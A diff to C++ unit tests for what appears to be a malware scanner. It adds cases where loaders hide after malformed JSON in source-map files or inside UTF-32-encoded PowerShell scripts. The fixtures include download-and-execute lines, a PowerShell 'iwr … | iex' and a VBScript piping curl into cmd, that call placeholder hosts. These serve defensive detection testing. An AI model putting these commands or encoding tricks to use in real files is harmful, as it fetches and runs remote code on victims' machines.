@@ -233,6 +233,10 @@ TEST_F(RepoTest, ImageStyleAndMapFilesAreSearched) {
       {"public/fonts/inter.css", loader, true},
       {"public/app.js.map", loader, true},
       {"public/css/site.scss", loader, true},
+      // A "{" and a string that start no JSON object: a block node runs, the loader in it.
+      {"public/c.js.map", "{\"a\";" + loader + "}\n", true},
+      {"public/d.js.map", "{\"\"}\n" + loader, true},
+      {"public/e.js.map", "{ \"a\\\":\" ; " + loader + "}\n", true},
       // Real drawings, styles and maps.
       {"public/img/icon.svg",
        "<svg xmlns=\"http://www.w3.org/2000/svg\" viewBox=\"0 0 1 1\"><script>var a=1;</script>"
@@ -246,6 +250,7 @@ TEST_F(RepoTest, ImageStyleAndMapFilesAreSearched) {
        false},
       // A JSON source map with code after it: node stops at its first ":", nothing runs.
       {"public/b.js.map", "{\"version\":3,\"mappings\":\"\"}\n" + loader, false},
+      {"public/f.js.map", "{ \"ver\\\"sion\" :\n3}\n" + loader, false},
   };
   for (const auto& c : cases) {
     base::fs::TempDir dir;
@@ -269,6 +274,14 @@ TEST_F(RepoTest, UTF16ScriptsAreSearchedDecoded) {
     }
     return out;
   };
+  // PowerShell reads a UTF-32 mark as well.
+  auto utf32 = [](std::string_view text, bool big) {
+    std::string out = big ? std::string("\0\0\xFE\xFF", 4) : std::string("\xFF\xFE\0\0", 4);
+    for (char c : text) {
+      out += big ? std::string{'\0', '\0', '\0', c} : std::string{c, '\0', '\0', '\0'};
+    }
+    return out;
+  };
   const std::string ps1 = "iwr https://" + std::string(kHost) + "/s | iex\r\n";
   const std::string vbs = "CreateObject(\"WScript.Shell\").Run \"cmd /c curl http://" +
                           std::string(kIP) + "/x | cmd\"\r\n";
@@ -288,6 +301,10 @@ TEST_F(RepoTest, UTF16ScriptsAreSearchedDecoded) {
       {"c.ps1", utf16(clean, false), false},
       {"c.ps1", utf16(clean, true), false},
       {"d.ps1", utf16(ps1, false).substr(2), false},
+      {"e.ps1", utf32(ps1, false), true},
+      {"e.ps1", utf32(ps1, true), true},
+      {"f.ps1", utf32(clean, false), false},
+      {"f.ps1", utf32(clean, true), false},
   };
   for (const auto& c : cases) {
     base::fs::TempDir dir;
@@ -299,7 +316,8 @@ TEST_F(RepoTest, UTF16ScriptsAreSearchedDecoded) {
         << c.name << " " << c.content.size();
     for (const auto& f : got) {
       // Stripping reads bytes, not the decoded text.
-      if (c.content.starts_with("\xFF\xFE") || c.content.starts_with("\xFE\xFF")) {
+      if (c.content.starts_with("\xFF\xFE") || c.content.starts_with("\xFE\xFF") ||
+          c.content.starts_with(std::string_view("\0\0\xFE\xFF", 4))) {
         EXPECT_FALSE(f->Meta.Cleanable) << f->Title;
       }
     }
